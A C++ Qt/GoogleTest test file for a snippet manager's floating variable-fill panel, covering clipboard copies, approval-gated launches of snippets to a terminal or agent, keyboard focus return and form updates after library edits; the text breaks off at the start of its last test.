// A copy from outside the main window: copied at once when the snippet asks
// nothing, else through the floating form, whose Copy renders the answers;
// a launch form for an agent: its one answer, the approval, the review mark
// and the launch; the keyboard going back to the window the user came from;
// the form's place.
#include "delivery/FocusReturn.h"
#include "delivery/LaunchApprovals.h"
#include "delivery/SnippetCopier.h"
#include "delivery/VariableFillPanel.h"
#include "delivery/VariableFillPanelController.h"
#include "delivery/VariableFillSheetView.h"

#include "DeliveryFakes.h"
#include "library/RecentSnippetsStore.h"
#include "support/FakePlatform.h"
#include "support/FixedClock.h"
#include "support/ManualTimers.h"
#include "support/MemoryClipboard.h"
#include "support/MemoryPreferences.h"
#include "support/TestEnvironment.h"
#include "template/PlainTextCache.h"

#include <QApplication>
#include <QCoreApplication>
#include <QLabel>
#include <QLineEdit>
#include <QPushButton>
#include <QScrollArea>
#include <QTest>
#include <QWindow>

#include <gtest/gtest.h>

namespace {

Snippet snippetWith(const QString& content)
{
    Snippet snippet;
    snippet.id = QUuid::createUuid();
    snippet.content = content;
    return snippet;
}

AppWindow windowOf(quint64 id, qint64 pid)
{
    AppWindow window;
    window.id = id;
    window.pid = pid;
    return window;
}

class FloatingFillPanelTest : public testing::Test {
protected:
    FloatingFillPanelTest()
    {
        desktop.windowList = {windowOf(7, 4242)};
        desktop.active = desktop.windowList.first();
    }

    void copy(const Snippet& snippet) { SnippetCopier::copy(snippet, services, form); }
    QString clipboardText() const { return clipboard.contents().plainText.value_or("<none>"); }

    // A launch form for an agent; its outcomes go to `outcomes`.
    void launch(const Snippet& snippet, LaunchTarget target = LaunchTarget::claude,
                const QHash<QString, QString>& seed = {})
    {
        Snippet launched = snippet;
        launched.launchTarget = target;
        launched.syncCustomVariables();
        library.add(snippet);
        form.fillAndLaunch(launched, target, launched.askedVariables(), seed,
                           [this](const FillOutcome& outcome) { outcomes.push_back(outcome); });
    }
    // An agent's launch form for `snippet`, or the user's copy form.
    void open(const Snippet& snippet, bool launchForm)
    {
        if (launchForm) {
            launch(snippet);
            return;
        }
        library.add(snippet);
        copy(snippet);
    }
    // The launcher's answer to the oldest launch not answered yet.
    void launcherAnswers(std::optional<SnippetLauncher::LaunchError> error)
    {
        ASSERT_FALSE(launcher.empty());
        auto done = std::move(launcher.front().done);
        launcher.pop_front();
        if (error)
            done(failure(*error));
        else
            done({});
    }
    LaunchApprovalRequest* asked() const { return approvals.pending().value(0); }
    // The library's copy of the snippet gets new text.
    void rewrite(const QUuid& id, const QString& content)
    {
        library.snippets[id].content = content;
    }

    using FillOutcome = VariableFillPanelController::FillOutcome;
    struct Sent {
        QString text;
        LaunchTarget target;
        SnippetLauncher::Completion done;
    };

    MemoryClipboard clipboard;
    MemoryPreferences preferences;
    FixedClock clock{QDateTime(QDate(2024, 3, 5), QTime(9, 30))};
    RecentSnippetsStore recents{preferences};
    StaticBlock::PlainTextCache plainTexts;
    FakeSoundPlayer sound;
    FakeDesktopApps desktop;
    FocusReturn focus{desktop};
    SnippetCopier::Services services{clipboard, sound, preferences, clock, recents, plainTexts};
    ManualTimers timers;
    LaunchApprovals approvals;
    std::deque<Sent> launcher;
    QStringList shownErrors;
    QList<QUuid> markedReviewed;
    FakeLibrary library;
    std::vector<FillOutcome> outcomes;
    VariableFillPanelController form{
        services,
        {approvals, desktop, timers,
         [this](const QString& text, LaunchTarget target, SnippetLauncher::Completion done) {
             launcher.push_back({text, target, std::move(done)});
         },
         [this](const SnippetLauncher::LaunchError& error) {
             shownErrors << error.errorDescription();
         },
         [this](const QUuid& id) { markedReviewed << id; }, library.lookup()},
        focus,
        VariableFillPanelController::Timing()};
};

} // namespace

TEST_F(FloatingFillPanelTest, WhatACopyAsksForBeforeItCopies)
{
    struct Case {
        const char* content;
        QStringList asked; // empty with `copied`: copied at once
        const char* copied;
    };
    const std::vector<Case> cases = {
        {"Today is {{date}}", {}, "Today is Mar 5, 2024"},
        {":::static\nHi {{client}}\n:::\nBye", {}, "Hi {{client}}\nBye"},
        {"Dear {{Client Name}}", {"client_name"}, nullptr},
        {"{{client_name | upper}} and {{client_name [[textarea]]}}", {"client_name"}, nullptr},
        {"Size:\n{{S [[radio]]}}\n{{M [[radio]]}}", {}, nullptr},
    };
    for (const Case& c : cases) {
        clipboard.setText("before");
        form.cancel();
        const Snippet snippet = snippetWith(QString::fromUtf8(c.content));
        copy(snippet);
        if (c.copied) {
            EXPECT_FALSE(form.formSnippet()) << c.content;
            EXPECT_EQ(clipboardText(), QString::fromUtf8(c.copied)) << c.content;
            EXPECT_EQ(recents.recentIDs().value(0), snippet.id) << c.content;
            continue;
        }
        ASSERT_TRUE(form.formSnippet()) << c.content;
        EXPECT_EQ(clipboardText(), QString("before")) << c.content;
        EXPECT_EQ(form.model().values().keys(), c.asked) << c.content;
        EXPECT_EQ(form.formSnippet()->content, snippet.content);
    }
}

TEST_F(FloatingFillPanelTest, CopyRendersTheAnswersAndChoicesAndClosesTheForm)
{
    const Snippet snippet = snippetWith(
        "Hi {{name | upper}}, size\n{{S <<small>>[[radio]]}}\n{{M <<medium>>[[radio]]}}");
    copy(snippet);
    ASSERT_TRUE(form.formSnippet());
    form.model().setTextAnswer("name", "ada");
    form.model().setSingleChoice(0, 1);
    const int plays = sound.playCount();

    form.copyRendered();
    EXPECT_EQ(clipboardText(), QString("Hi ADA, size\nmedium"));
    EXPECT_FALSE(form.formSnippet());
    EXPECT_EQ(recents.recentIDs().value(0), snippet.id);
    EXPECT_EQ(sound.playCount(), plays + 1);
}

TEST_F(FloatingFillPanelTest, CancelOrClosingCopiesNothing)
{
    for (auto close : std::vector<std::function<void()>>{[&] { form.cancel(); },
                                                         [&] { form.windowWillClose(); }}) {
        clipboard.setText("before");
        copy(snippetWith("Hi {{name}}"));
        close();
        EXPECT_FALSE(form.formSnippet());
        EXPECT_EQ(clipboardText(), QString("before"));
        EXPECT_TRUE(recents.recentIDs().isEmpty());
    }
}

TEST_F(FloatingFillPanelTest, TheWindowDrawsTheFormItsControllerHolds)
{
    VariableFillPanel panel(form);
    copy(snippetWith("Hi {{name}}"));
    ASSERT_TRUE(panel.isVisible());
    ASSERT_TRUE(panel.view());
    EXPECT_EQ(panel.view()->primaryButton()->text(), QString("Copy"));

    // A second copy replaces the open form.
    copy(snippetWith("Bye {{other}}"));
    EXPECT_EQ(form.model().values().keys(), QStringList{"other"});

    QTest::keyClick(panel.view(), Qt::Key_Escape);
    EXPECT_FALSE(panel.isVisible());
    EXPECT_FALSE(form.formSnippet());

    copy(snippetWith("Hi {{name}}"));
    panel.close();
    EXPECT_FALSE(panel.isVisible());
    EXPECT_FALSE(form.formSnippet());
}

// A tool window with a title and a close button and nothing else on its
// frame; the frame shows the title, so the form doesn't repeat it.
TEST_F(FloatingFillPanelTest, ATitledClosableToolWindowThatShowsItsTitleOnce)
{
    VariableFillPanel panel(form);
    copy(snippetWith("Hi {{name}}"));
    ASSERT_TRUE(panel.isVisible());
    const Qt::WindowFlags flags = panel.windowFlags();
    EXPECT_EQ(flags & Qt::WindowType_Mask, Qt::Tool);
    EXPECT_TRUE(flags.testFlags(Qt::WindowTitleHint | Qt::WindowCloseButtonHint));
    EXPECT_FALSE(flags & (Qt::WindowMinimizeButtonHint | Qt::WindowMaximizeButtonHint));
    EXPECT_EQ(panel.windowTitle(), QString("Fill in variables"));
    for (const QLabel* label : panel.findChildren<QLabel*>()) {
        EXPECT_FALSE(label->text() == "Fill in variables" && label->isVisibleTo(&panel))
            << "the form repeats the title";
    }
}

TEST_F(FloatingFillPanelTest, TheKeyboardGoesBackOnceTheLastPanelHasGone)
{
    // The search panel hands over to the form: nothing is given back between.
    focus.enter();
    desktop.active = windowOf(99, QCoreApplication::applicationPid());
    focus.leave(true);
    copy(snippetWith("Hi {{name}}"));
    QCoreApplication::processEvents();
    EXPECT_TRUE(desktop.activated.isEmpty());
    EXPECT_EQ(focus.rememberedWindow(), 7u) << "this program's own window is never remembered";

    form.copyRendered();
    QCoreApplication::processEvents();
    EXPECT_EQ(desktop.activated, QList<quint64>{7});

    // Left by a click into another window: that window keeps the keyboard.
    desktop.activated.clear();
    focus.enter();
    focus.leave(false);
    QCoreApplication::processEvents();
    EXPECT_TRUE(desktop.activated.isEmpty());

    // Opened later from the program's own window: the window of the earlier
    // visit is not the one the user came from.
    desktop.active = windowOf(99, QCoreApplication::applicationPid());
    focus.enter();
    focus.leave(true);
    QCoreApplication::processEvents();
    EXPECT_TRUE(desktop.activated.isEmpty());
}

// The window a form (a copy's or an agent's launch form) was opened from gets
// the keyboard back only when the user closes the form while it has the
// keyboard: not when the program closes it because its snippet left the
// library (to the Bin alone, with its list or folder, or by a restore that
// drops it). A copy form takes the keyboard as it opens, so the window it was
// opened from is the one the user came from, and once they have been to
// another window meanwhile none is. An agent's launch form comes up on its
// own and takes the keyboard when the user clicks into it: the window they
// came from is the one they were in at that click, whichever window they
// were in as it came up.
TEST_F(FloatingFillPanelTest, TheKeyboardGoesBackOnlyWhenTheUserClosesTheFormThatHadIt)
{
    form.findSnippet = library.lookup();
    VariableFillPanel panel(form);
    const QUuid list = QUuid::createUuid();
    const auto removed = [&](const std::function<LibraryChange(const QUuid&)>& change) {
        return [&, change](const QUuid& id) {
            library.snippets.remove(id);
            form.libraryChanged(change(id));
        };
    };
    const auto cancel = [&](const QUuid&) { form.cancel(); };
    // The user's click into the form: an agent's launch form takes the
    // keyboard only then, as the user does on every visit.
    const auto activate = [](QWidget* window) {
        window->activateWindow();
        QApplication::setActiveWindow(window);
        testenv::waitForActive(window);
    };
    const auto goToPanel = [&] {
        QTest::mouseClick(&panel, Qt::LeftButton, {}, QPoint(1, 1));
        activate(&panel);
    };
    // Another program's window (8): the window manager gives it the keyboard
    // and keeps it there until the user's click has been answered.
    QLineEdit elsewhere;
    const auto goToAnotherProgram = [&] {
        desktop.active = windowOf(8, 4343);
        elsewhere.show();
        activate(&elsewhere);
    };
    enum class Visit { none, beforeComing, afterComing };
    struct Case {
        const char* what;
        Visit elsewhere;
        std::function<void(const QUuid&)> end;
        QList<quint64> copyFormGivesBack;
        QList<quint64> launchFormGivesBack;
    };
    const Case cases[] = {
        {"Cancel", Visit::none, cancel, {7}, {7}},
        {"the window closed", Visit::none, [&](const QUuid&) { panel.close(); }, {7}, {7}},
        {"Cancel after a visit to another program", Visit::afterComing, cancel, {}, {8}},
        {"Cancel, come from another program", Visit::beforeComing, cancel, {}, {8}},
        {"snippet to the Bin",
         Visit::none,
         removed([&](const QUuid& id) { return LibraryChange::snippetsMoved({id}, {list}); }),
         {},
         {}},
        {"its list to the Bin",
         Visit::none,
         removed([&](const QUuid&) { return LibraryChange::listsChanged({list}); }),
         {},
         {}},
        {"its folder to the Bin",
         Visit::none,
         removed(
             [](const QUuid&) { return LibraryChange::folderTreeChanged({QUuid::createUuid()}); }),
         {},
         {}},
        {"a restore without it",
         Visit::none,
         removed([](const QUuid&) { return LibraryChange::replacedWhole(); }),
         {},
         {}},
    };
    for (const bool launchForm : {false, true}) {
        for (const Case& c : cases) {
            SCOPED_TRACE(std::string(c.what) + (launchForm ? ", launch form" : ", copy form"));
            desktop.active = windowOf(7, 4242);
            desktop.activated.clear();
            const Snippet snippet = snippetWith("Hi {{name}}");
            open(snippet, launchForm);
            ASSERT_TRUE(panel.isVisible());
            // A copy form takes the keyboard as it opens.
            if (!launchForm)
                activate(&panel);
            if (c.elsewhere == Visit::beforeComing)
                goToAnotherProgram();

            goToPanel();
            if (c.elsewhere == Visit::afterComing) {
                goToAnotherProgram();
                goToPanel();
            }
            c.end(snippet.id);
            ASSERT_FALSE(form.formSnippet());
            QCoreApplication::processEvents();
            EXPECT_EQ(desktop.activated, launchForm ? c.launchFormGivesBack : c.copyFormGivesBack);
        }
    }
}

using Kind = VariableFillPanelController::FillOutcome::Kind;
using LaunchError = SnippetLauncher::LaunchError;
using Decision = LaunchApproval::Decision;

// The window's close is never refused: a refused close would also refuse
// the program's quit. A launch form closed that way tells its agent.
TEST_F(FloatingFillPanelTest, ClosingTheWindowCancelsTheFormAndIsNeverRefused)
{
    VariableFillPanel panel(form);
    launch(snippetWith("Deploy {{service}}"));
    ASSERT_TRUE(panel.isVisible());
    EXPECT_TRUE(panel.close());
    EXPECT_FALSE(panel.isVisible());
    EXPECT_FALSE(form.formSnippet());
    EXPECT_EQ(outcomes, std::vector{FillOutcome::of(Kind::cancelled)});
}

// The agent hears once: here after 8 seconds with the form still open. A
// second launch meanwhile is busy at once; the form still launches when the
// user confirms, and a failure then is shown to the user instead.
// An edit of the snippet while its form is open (an agent's update): both
// forms ask what the new text asks, keep the answers given, say so, and
// copy or launch the new text; a snippet that left the library, alone or with
// its list or folder, cancels them.
TEST_F(FloatingFillPanelTest, AnOpenFormFollowsAnEditOfItsSnippet)
{
    form.findSnippet = library.lookup();
    for (const bool launchForm : {false, true}) {
        SCOPED_TRACE(launchForm ? "launch form" : "copy form");
        const Snippet snippet = snippetWith("Hi {{name}}");
        if (launchForm) {
            launch(snippet, LaunchTarget::claude, {{"place", "Berlin"}});
        } else {
            library.add(snippet);
            copy(snippet);
        }
        ASSERT_TRUE(form.formSnippet());
        form.model().setTextAnswer("name", "Ada");
        int changes = 0;
        const QMetaObject::Connection counted = QObject::connect(
            &form, &VariableFillPanelController::formChanged, [&changes] { ++changes; });

        library.snippets[snippet.id].description = "only the description";
        form.libraryChanged(LibraryChange::snippetEdited(snippet.id, {}));
        EXPECT_EQ(changes, 0);
        EXPECT_FALSE(form.formEdited());

        rewrite(snippet.id, "Hello {{name}} at {{place}}");
        form.libraryChanged(LibraryChange::snippetEdited(QUuid::createUuid(), {}));
        EXPECT_EQ(changes, 0) << "another snippet's edit";
        form.libraryChanged(LibraryChange::snippetEdited(snippet.id, {}));
        EXPECT_EQ(changes, 1);
        EXPECT_TRUE(form.formEdited());
        EXPECT_EQ(
            form.model().values(),
            (QHash<QString, QString>{{"name", "Ada"}, {"place", launchForm ? "Berlin" : ""}}));
        QObject::disconnect(counted);

        form.copyRendered();
        if (launchForm) {
            ASSERT_TRUE(asked());
            EXPECT_EQ(asked()->preview(), QString("Hello Ada at Berlin"));
            asked()->answer(Decision::once);
            ASSERT_EQ(launcher.size(), 1u);
            EXPECT_EQ(launcher.front().text, QString("Hello Ada at Berlin"));
            launcherAnswers(std::nullopt);
        } else {
            EXPECT_EQ(clipboardText(), QString("Hello Ada at "));
        }

        // Gone from the library while its form is open: to the Bin alone, or
        // with its list or folder, which names no snippet.
        const QUuid list = QUuid::createUuid();
        const std::function<LibraryChange(const QUuid&)> bins[] = {
            [&](const QUuid& id) { return LibraryChange::snippetsMoved({id}, {list}); },
            [&](const QUuid&) { return LibraryChange::listsChanged({list}); },
            [](const QUuid&) { return LibraryChange::folderTreeChanged({QUuid::createUuid()}); },
        };
        for (const auto& binned : bins) {
            const Snippet gone = snippetWith("Bye {{name}}");
            if (launchForm) {
                outcomes.clear();
                launch(gone);
            } else {
                library.add(gone);
                copy(gone);
            }
            ASSERT_TRUE(form.formSnippet());
            form.libraryChanged(LibraryChange::listsChanged({QUuid::createUuid()}));
            EXPECT_TRUE(form.formSnippet()) << "another list's change";
            library.snippets.remove(gone.id);
            form.libraryChanged(binned(gone.id));
            EXPECT_FALSE(form.formSnippet());
            EXPECT_FALSE(form.isFilling());
            if (launchForm) {
                EXPECT_EQ(outcomes, std::vector{FillOutcome::of(Kind::cancelled)});
            }
        }
    }
}

// The same while the user types elsewhere: in the main window's editor, or in
// a terminal while an agent updates the snippet. The form says so and keeps
// its place, and the window the user types in keeps the activation and the
// keys: nothing is typed into the form and nothing copied. Back in the form,
// and typing in it while an edit comes, the user is in the question they
// were in, the caret where it was, or in the first while that one is asked
// no more.
TEST_F(FloatingFillPanelTest, AFormThatFollowsAnEditLeavesTheKeyboardWhereItIs)
{
    using VariableFillSheet::FocusTarget;
    form.findSnippet = library.lookup();
    VariableFillPanel panel(form);
    Snippet snippet = snippetWith("Main {{who}} card {{where}}");
    library.add(snippet);
    copy(snippet);
    ASSERT_TRUE(panel.isVisible());
    QApplication::setActiveWindow(&panel);
    testenv::waitForActive(&panel);
    const QPoint place = panel.pos();
    const auto field = [&](const char* key) {
        return qobject_cast<QLineEdit*>(panel.view()->focusWidget(FocusTarget::field(key)));
    };
    const auto edit = [&](const QString& content) {
        rewrite(snippet.id, content);
        form.libraryChanged(LibraryChange::snippetEdited(snippet.id, {}));
        // What the edit set off is done before the user's next key.
        QCoreApplication::processEvents();
    };
    field("where")->setFocus();
    QTest::keyClicks(field("where"), "desk");
    QTest::keyClick(field("where"), Qt::Key_Left);

    QLineEdit terminal;
    terminal.show();
    QApplication::setActiveWindow(&terminal);
    testenv::waitForActive(&terminal);
    edit("Main {{who}} card {{where}} v2");
    EXPECT_EQ(QApplication::activeWindow(), &terminal);
    QTest::keyClicks(QApplication::focusWidget(), "ls");
    QTest::keyClick(QApplication::focusWidget(), Qt::Key_Return);
    EXPECT_EQ(terminal.text(), QString("ls"));
    EXPECT_EQ(clipboardText(), QString("<none>"));
    ASSERT_TRUE(form.formSnippet());
    EXPECT_TRUE(panel.isVisible());
    EXPECT_EQ(panel.pos(), place);
    EXPECT_TRUE(panel.view()->noticeLabel()->isVisibleTo(&panel));

    QApplication::setActiveWindow(&panel);
    testenv::waitForActive(&panel);
    EXPECT_EQ(QApplication::focusWidget(), field("where"));
    EXPECT_EQ(field("where")->cursorPosition(), 3);
    edit("Main {{who}} card {{where}} v3");
    EXPECT_EQ(QApplication::focusWidget(), field("where"));
    EXPECT_EQ(field("where")->cursorPosition(), 3);
    QTest::keyClicks(QApplication::focusWidget(), "k");
    EXPECT_EQ(form.model().textAnswer("where"), QString("deskk"));
    edit("Main {{who}} card v4");
    EXPECT_EQ(QApplication::focusWidget(), field("who"));
}

// A form that grows with an edit of its snippet (20 more questions) stays
// within the screen's free area, as the same form opened afresh does; also
// run on a screen of 1024 x 600 (delivery_small_screen).
TEST_F(FloatingFillPanelTest, AFormThatGrowsWithAnEditStaysOnTheScreen)
{
    form.findSnippet = library.lookup();
    VariableFillPanel panel(form);
    const auto onScreen = [&] {
        const QRect free = panel.screen()->availableGeometry();
        const QRect frame = panel.frameGeometry();
        return ::testing::AssertionResult(free.contains(frame))
               << frame.x() << "," << frame.y() << " " << frame.width() << "x" << frame.height()
               << " in " << free.width() << "x" << free.height();
    };
    const Snippet snippet = snippetWith("Ask {{v0}}");
    library.add(snippet);
    copy(snippet);
    QCoreApplication::processEvents();
    ASSERT_TRUE(panel.isVisible());
    QString grown = QStringLiteral("Ask");
    for (int i = 0; i <= 20; ++i)
        grown += QStringLiteral(" {{v%1}}").arg(i);
    rewrite(snippet.id, grown);
    form.libraryChanged(LibraryChange::snippetEdited(snippet.id, {}));
    QCoreApplication::processEvents();
    ASSERT_TRUE(form.formEdited());
    EXPECT_TRUE(onScreen()) << "grown";

    form.cancel();
    copy(library.snippets[snippet.id]);
    QCoreApplication::processEvents();
    EXPECT_TRUE(onScreen()) << "afresh";
}

// An edit that leaves the open form nothing to ask: the form built again
// has no field to hold the keyboard, and Return and the keypad's Enter still
// answer as its Copy or Launch.
TEST_F(FloatingFillPanelTest, AFormLeftWithNothingToAskAnswersReturnAndEnter)
{
    form.findSnippet = library.lookup();
    VariableFillPanel panel(form);
    const struct {
        const char* what;
        Qt::Key key;
        Qt::KeyboardModifiers modifiers;
    } keys[] = {
        {"Return", Qt::Key_Return, Qt::NoModifier},
        {"keypad Enter", Qt::Key_Enter, Qt::KeypadModifier},
    };
    for (const bool launchForm : {false, true}) {
        for (const auto& k : keys) {
            SCOPED_TRACE(std::string(k.what) + (launchForm ? ", launch form" : ", copy form"));
            clipboard.setContents({});
            const Snippet snippet = snippetWith("Hi {{name}}");
            open(snippet, launchForm);
            ASSERT_TRUE(panel.isVisible());
            QTest::mouseClick(&panel, Qt::LeftButton, {}, QPoint(1, 1));
            QApplication::setActiveWindow(&panel);
            testenv::waitForActive(&panel);
            QWidget* field =
                panel.view()->focusWidget(VariableFillSheet::FocusTarget::field("name"));
            ASSERT_TRUE(field && field->hasFocus());
            QTest::keyClicks(field, "Ann");

            rewrite(snippet.id, "Hi there");
            form.libraryChanged(LibraryChange::snippetEdited(snippet.id, {}));
            QCoreApplication::processEvents();
            ASSERT_TRUE(form.formEdited());
            QWidget* focused = QApplication::focusWidget();
            QTest::keyClick(focused ? focused : &panel, k.key, k.modifiers);
            if (launchForm) {
                ASSERT_TRUE(asked()) << "the form did not launch";
                EXPECT_EQ(asked()->preview(), QString("Hi there"));
                asked()->answer(Decision::cancel);
            } else {
                EXPECT_EQ(clipboardText(), QString("Hi there"));
            }
            EXPECT_FALSE(form.formSnippet());
            form.cancel();
        }
    }
}

// A click on the form's background, between its field and its buttons,
// leaves the keyboard in the field it was in: what is typed next goes there.
TEST_F(FloatingFillPanelTest, AClickOnTheFormsBackgroundLeavesTheKeyboardInTheField)
{
    VariableFillPanel panel(form);
    const Snippet snippet = snippetWith("Hi {{name}}");
    library.add(snippet);
    copy(snippet);
    QApplication::setActiveWindow(&panel);
    testenv::waitForActive(&panel);
    VariableFillSheetView* view = panel.view();
    auto* field =
        qobject_cast<QLineEdit*>(view->focusWidget(VariableFillSheet::FocusTarget::field("name")));
    ASSERT_TRUE(field && field->hasFocus());
    QWidget* row = field->parentWidget();
    QWidget* questions = view->scrollArea()->viewport();
    QWidget* bar = view->cancelButton()->parentWidget();
    const struct {
        const char* where;
        QWidget* in;
        QPoint at;
    } clicks[] = {
        {"between the field's label and the field", row, QPoint(field->x() - 4, 4)},
        {"below the questions", questions, QPoint(4, questions->height() - 2)},
        {"in the bar beside the buttons", bar, QPoint(4, bar->height() / 2)},
    };
    for (const auto& c : clicks) {
        SCOPED_TRACE(c.where);
        field->setFocus();
        field->clear();
        QTest::mouseClick(c.in, Qt::LeftButton, {}, c.at);
        EXPECT_EQ(QApplication::focusWidget(), field);
        QTest::keyClick(QApplication::focusWidget(), Qt::Key_X);
        EXPECT_EQ(field->text(), QString("x"));
    }
}

// An agent's launch form comes up on its own while the user types elsewhere:
// it takes no keyboard, and the keys that reach it all the same (here
// straight into its field, as a window manager that hands it over would)
// fill nothing and launch nothing, also once it has been built again for an
// edit. The user's click into it lets it answer. A copy form, the user's own
// step from the search panel, answers at once, in the same window.
TEST_F(FloatingFillPanelTest, ALaunchFormAnswersOnlyOnceTheUserHasGoneToIt)
{
    using VariableFillSheet::FocusTarget;
    form.findSnippet = library.lookup();
    VariableFillPanel panel(form);
    const auto field = [&](const char* key) {
        return qobject_cast<QLineEdit*>(panel.view()->focusWidget(FocusTarget::field(key)));
    };
    const auto typeLine = [](QWidget* into, const QString& line) {
        QTest::keyClicks(into, line);
        QTest::keyClick(into, Qt::Key_Return);
    };
    const Snippet snippet = snippetWith("touch {{v}}");
    launch(snippet, LaunchTarget::terminal);
    ASSERT_TRUE(panel.isVisible());
    EXPECT_TRUE(panel.windowHandle()->flags() & Qt::WindowDoesNotAcceptFocus);
    typeLine(field("v"), "BY4");
    rewrite(snippet.id, "touch {{v}} now");
    form.libraryChanged(LibraryChange::snippetEdited(snippet.id, {}));
    ASSERT_TRUE(form.formEdited());
    typeLine(field("v"), "x");
    EXPECT_EQ(field("v")->text(), QString());
    EXPECT_FALSE(asked()) << "the form launched";
    ASSERT_TRUE(form.formSnippet());

    // The click the window manager activates the window for.
    QTest::mouseClick(field("v"), Qt::LeftButton);
    EXPECT_FALSE(panel.windowHandle()->flags() & Qt::WindowDoesNotAcceptFocus);
    QApplication::setActiveWindow(&panel);
    testenv::waitForActive(&panel);
    typeLine(field("v"), "BY4");
    ASSERT_TRUE(asked());
    EXPECT_EQ(asked()->preview(), QString("touch BY4 now"));
    asked()->answer(Decision::cancel);

    const Snippet copied = snippetWith("Hi {{name}}");
    library.add(copied);
    copy(copied);
    ASSERT_TRUE(panel.isVisible());
    EXPECT_FALSE(panel.windowHandle()->flags() & Qt::WindowDoesNotAcceptFocus);
    QApplication::setActiveWindow(&panel);
    testenv::waitForActive(&panel);
    typeLine(field("name"), "Ann");
    EXPECT_EQ(clipboardText(), QString("Hi Ann"));
}

TEST_F(FloatingFillPanelTest, ALaunchFormAnswersOnceAndLaunchesWhenTheUserConfirms)
{
    const Snippet snippet = snippetWith("Deploy {{service}} to {{env}}");
    launch(snippet, LaunchTarget::terminal, {{"service", "api"}, {"other", "x"}});
    ASSERT_TRUE(form.formSnippet());
    EXPECT_TRUE(form.isFilling());
    EXPECT_EQ(form.model().values(), (QHash<QString, QString>{{"service", "api"}, {"env", ""}}));
    timers.advance(7999);
    EXPECT_TRUE(outcomes.empty());
    timers.advance(1);
    ASSERT_EQ(outcomes, std::vector{FillOutcome::of(Kind::awaitingInput)});
    EXPECT_TRUE(form.formSnippet());

    std::optional<FillOutcome> second;
    form.fillAndLaunch(snippetWith("Other {{x}}"), LaunchTarget::claude, {}, {},
                       [&](const FillOutcome& outcome) { second = outcome; });
    EXPECT_EQ(second, FillOutcome::of(Kind::busy));
    EXPECT_EQ(form.formSnippet()->id, snippet.id);

    form.model().setTextAnswer("env", "prod");
    form.copyRendered();
    EXPECT_FALSE(form.formSnippet());
    EXPECT_FALSE(form.isFilling());
    ASSERT_TRUE(asked());
    EXPECT_TRUE(asked()->asking().byAgent);
    EXPECT_EQ(asked()->snippet().launchTarget, LaunchTarget::terminal);
    EXPECT_EQ(asked()->preview(), QString("Deploy api to prod"));
    asked()->answer(Decision::once);
    EXPECT_EQ(markedReviewed, QList<QUuid>{snippet.id});
    ASSERT_EQ(launcher.size(), 1u);
    EXPECT_EQ(launcher.front().text, QString("Deploy api to prod"));
    EXPECT_EQ(launcher.front().target, LaunchTarget::terminal);
    launcherAnswers(LaunchError::makeFailed(LaunchTarget::terminal, "no emulator"));
    EXPECT_EQ(outcomes.size(), 1u);
    EXPECT_EQ(shownErrors, QStringList{"Couldn\u2019t launch in Terminal: no emulator"});

    // The next launch is served again.
    launch(snippetWith("Next {{one}}"));
    EXPECT_TRUE(form.isFilling());
    EXPECT_EQ(form.model().values().keys(), QStringList{"one"});
}

// A confirmed form waiting for its approval no longer holds the form: the
// next launch opens its own, and each caller hears its own outcome, its 8
// seconds counted from its own form.
TEST_F(FloatingFillPanelTest, EachLaunchFormsCallerHearsItsOwnOutcome)
{
    launch(snippetWith("First {{a}}"), LaunchTarget::claude, {{"a", "x"}});
    timers.advance(3000);
    form.copyRendered();
    ASSERT_TRUE(asked());
    Snippet next = snippetWith("Second {{b}}");
    next.launchTarget = LaunchTarget::claude;
    next.syncCustomVariables();
    std::vector<FillOutcome> second;
    form.fillAndLaunch(next, LaunchTarget::claude, next.askedVariables(), {},
                       [&](const FillOutcome& outcome) { second.push_back(outcome); });
    EXPECT_TRUE(form.isFilling());
    asked()->answer(Decision::once);
    launcherAnswers(std::nullopt);
    EXPECT_EQ(outcomes, std::vector{FillOutcome::launched(true)});
    EXPECT_TRUE(second.empty());
    timers.advance(8000);
    EXPECT_EQ(second, std::vector{FillOutcome::of(Kind::awaitingInput)});
    EXPECT_EQ(outcomes.size(), 1u);

    // A caller's wait ends on time while its approval is still open.
    form.copyRendered();
    launch(snippetWith("Third {{c}}"), LaunchTarget::claude, {{"c", "x"}});
    form.copyRendered();
    ASSERT_EQ(approvals.pending().size(), 2);
    timers.advance(8000);
    EXPECT_EQ(outcomes,
              (std::vector{FillOutcome::launched(true), FillOutcome::of(Kind::awaitingInput)}));
    approvals.pending().value(0)->answer(Decision::cancel);
    EXPECT_EQ(second, std::vector{FillOutcome::of(Kind::awaitingInput)});
}

// Every way a launch form ends before the 8 seconds, with what it hands the
// agent; the wait ends with it.
TEST_F(FloatingFillPanelTest, HowALaunchFormEndsIsWhatTheAgentHears)
{
    const auto confirm = [&](const char* answer) {
        form.model().setTextAnswer("a", answer);
        form.copyRendered();
    };
    struct Case {
        const char* name;
        std::function<void()> end;
        FillOutcome outcome;
        bool launched;
    };
    const std::vector<Case> cases = {
        {"approved and pasted",
         [&] {
             confirm("x");
             asked()->answer(Decision::once);
             launcherAnswers(std::nullopt);
         },
         FillOutcome::launched(true), true},
        {"left on the clipboard",
         [&] {
             confirm("x");
             asked()->answer(Decision::always);
             launcherAnswers(LaunchError::makePasteFailed(LaunchTarget::claude));
         },
         FillOutcome::launched(false), true},
        {"launcher failed",
         [&] {
             confirm("x");
             asked()->answer(Decision::once);
             launcherAnswers(LaunchError::makeAppMissing(LaunchTarget::claude));
         },
         FillOutcome::failed("Claude isn\u2019t installed."), true},
        {"approval refused",
         [&] {
             confirm("x");
             asked()->answer(Decision::cancel);
         },
         FillOutcome::of(Kind::cancelled), false},
        {"Cancel", [&] { form.cancel(); }, FillOutcome::of(Kind::cancelled), false},
        {"close button", [&] { form.windowWillClose(); }, FillOutcome::of(Kind::cancelled), false},
        {"blank", [&] { confirm(" \n"); },
         FillOutcome::failed("The snippet resolved to empty text \u2014 every variable and "
                             "option came out blank."),
         false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        outcomes.clear();
        markedReviewed.clear();
        preferences.remove(LaunchApproval::trustedKey);
        const Snippet snippet = snippetWith("{{a}}");
        launch(snippet);
        c.end();
        timers.advance(8000);
        ASSERT_EQ(outcomes, std::vector{c.outcome});
        EXPECT_FALSE(form.formSnippet());
        EXPECT_FALSE(form.isFilling());
        EXPECT_TRUE(launcher.empty());
        EXPECT_EQ(markedReviewed.size(), c.launched ? 1 : 0);
        EXPECT_TRUE(approvals.pending().isEmpty());
    }
    EXPECT_TRUE(shownErrors.isEmpty());
}

// The approval is asked unless the user trusted this content for this target
// for good and nothing asks for a review; a reviewed, trusted snippet goes
// out without a question and is not marked again.
TEST_F(FloatingFillPanelTest, ALaunchFormAsksForApprovalUnlessTrusted)
{
